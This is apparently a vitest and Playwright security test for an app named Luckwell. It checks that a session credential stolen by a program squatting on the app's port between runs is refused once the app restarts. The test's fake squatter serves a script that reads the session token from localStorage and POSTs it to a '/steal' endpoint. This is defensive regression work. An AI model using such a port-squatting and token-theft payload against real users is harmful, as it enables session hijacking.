import { randomBytes } from 'node:crypto';
import { createServer, type Server } from 'node:http';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import type { RunningHost } from '../../src/host/host';
import { rawRequest } from '../bridge/hostHelper';
import { startStack, type Stack } from './harness';
import { configLoads } from './steps';

// A program that takes Luckwell's port while Luckwell is down is, to the browser, Luckwell's
// own origin: the home-screen app or a bookmark opened then runs its page with the page's
// storage. What it collects there must open nothing once Luckwell runs again.

const sessionSecret = randomBytes(32);
let stack: Stack;
let page: Page;
let restarted: RunningHost | undefined;

beforeAll(async () => {
  stack = await startStack({ host: { sessionSecret } });
  page = await stack.openPage();
});

afterAll(async () => {
  await restarted?.close();
  await stack?.close();
});

describe('a squatter on the port between two runs', () => {
  it('collects the stored credential of the run before, which the next run refuses', async () => {
    await configLoads(page);
    const { port } = stack.host;
    const origin = `http://127.0.0.1:${port}`;
    await stack.host.close();

    const stolen: string[] = [];
    const squatter: Server = createServer((req, res) => {
      // The cached UI calls the bridge with its credential; a page of the squatter's reads it.
      const header = req.headers['x-luckwell-session'];
      if (typeof header === 'string') stolen.push(header);
      if (req.url === '/steal') {
        let body = '';
        req.on('data', (d: Buffer) => (body += d.toString()));
        req.on('end', () => {
          stolen.push(body);
          res.end();
        });
        return;
      }
      res.writeHead(200, { 'content-type': 'text/html', 'cache-control': 'no-store' });
      res.end(
        '<script>fetch("/steal", { method: "POST", ' +
          'body: localStorage.getItem("luckwell-session") });</script>',
      );
    });
    await new Promise<void>((resolve) => squatter.listen(port, '127.0.0.1', resolve));
    // The user opens the home-screen app.
    await page.goto(`${origin}/`);
    await expect.poll(() => stolen.length).toBeGreaterThan(0);
    expect(stolen[0]).toMatch(/^[A-Za-z0-9_-]{43}$/);
    await new Promise<void>((resolve) => {
      squatter.closeAllConnections();
      squatter.close(() => resolve());
    });

    restarted = await stack.restartHost(port);
    const cookie = (await page.context().cookies()).find((c) => c.name === `luckwell_${port}`);
    const replay = {
      cookie: `luckwell_${port}=${cookie?.value ?? ''}`,
      'x-luckwell-session': stolen[0],
      origin,
      'content-type': 'application/json',
    };
    for (const path of ['/api/backup/datakey', '/api/play/send', '/api/create/step1']) {
      const reply = await rawRequest(port, { method: 'POST', path, headers: replay, body: '{}' });
      expect(reply.status, path).toBe(401);
    }

    // The page of the earlier run still loads (its cookie stays), asks for the new link, and
    // the new run's link signs it in.
    await page.goto(`${origin}/`);
    await page.getByTestId('host-banner').waitFor({ timeout: 15000 });
    await page.goto(restarted.url);
    await configLoads(page);
    expect(await page.getByTestId('host-banner').count()).toBe(0);
  });
});
